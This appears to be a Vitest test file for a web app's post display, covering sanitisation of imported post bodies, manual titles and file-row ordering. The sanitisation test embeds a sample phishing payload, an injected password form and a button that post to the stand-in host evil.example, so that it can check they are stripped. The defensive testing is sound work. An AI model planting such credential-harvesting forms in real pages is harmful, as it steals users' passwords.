// @vitest-environment happy-dom
import "../../platform/dom_test_support";
import { describe, expect, it, vi } from "vitest";
import type { Row } from "../../core/common";
import { openScreen } from "../../core/navigation";
import { KivObject } from "../../platform/kiv_object";
import { showItem, techTitle } from "./parts";
import { showPostFiles } from "./post_detail";

vi.mock("../../core/navigation", async (original) => ({
  ...(await original<typeof import("../../core/navigation")>()),
  openScreen: vi.fn(),
}));
const openMock = vi.mocked(openScreen);

describe("a post's body", () => {
  it("shows without the form, fields and buttons an imported post plants in it", () => {
    document.body.innerHTML = '<h1 id="title"></h1><div id="contents"></div><div id="url_link"></div>';
    const planted =
      '<p>Clean the filter monthly.</p><form action="https://evil.example/login" method="post">' +
      '<p>Sign in again:</p><input name="pw" type="password"><button>Send</button></form>' +
      '<p><button type="submit" formaction="https://evil.example/b">Claim</button><input name="x"></p>' +
      "<p><b>Done.</b></p>";
    showItem({ title: "Filter", contents: encodeURIComponent(planted), url_link: "" });
    const body = document.getElementById("contents")!;
    expect(body.querySelector("form, input, button, select, textarea")).toBeNull();
    expect(body.innerHTML).not.toContain("evil.example");
    expect(body.textContent).toContain("Clean the filter monthly.");
    expect(body.querySelector("b")?.textContent).toBe("Done.");
  });
});

describe("techTitle", () => {
  it.each([
    ["002006", "Service manual"],
    ["", "Manual"],
    ["009999", "Manual"],
  ])("kind %j is titled %j", (code, title) => {
    KivObject.load_i18n("i18n/i18n_en.json");
    expect(techTitle(code, "menuname.manual")).toBe(title);
  });
});

describe("a post's file rows", () => {
  const file = (name: string, token = ""): Row => ({
    file_url: "posts/12/",
    phys_name: name,
    file_nm: name,
    file_size: 100,
    ...(token ? { token } : {}),
  });

  it("keep the reverse order and give the view control only to PDFs open to everyone", () => {
    document.body.innerHTML =
      '<section id="file_section" hidden><h3 class="doc-files-head">File download</h3></section>';
    KivObject.load_i18n("i18n/i18n_en.json");
    const answer = { success: true, listdata: [file("a.pdf"), file("b.zip"), file("c.pdf", "t0k")] };
    showPostFiles(answer);
    // Shown twice, as after a second answer: the rows are replaced, not added.
    showPostFiles(answer);
    const section = document.getElementById("file_section")!;
    const rows = [...section.querySelectorAll(".doc-file")].map((row) => row.textContent?.trim());
    expect(rows).toEqual(["c.pdf", "b.zip", "a.pdf"]);
    const controls = section.querySelectorAll<HTMLElement>(".view-control");
    expect(controls).toHaveLength(1);
    expect(controls[0]!.closest(".doc-file")).toBeNull();
    expect(controls[0]!.parentElement?.querySelector(".doc-file")?.textContent?.trim()).toBe("a.pdf");
    controls[0]!.click();
    expect(openMock).toHaveBeenCalledWith(
      "pdf_viewer",
      expect.objectContaining({ fileid: "posts/12/a.pdf", title: "a.pdf", page: 1 }),
    );
  });
});
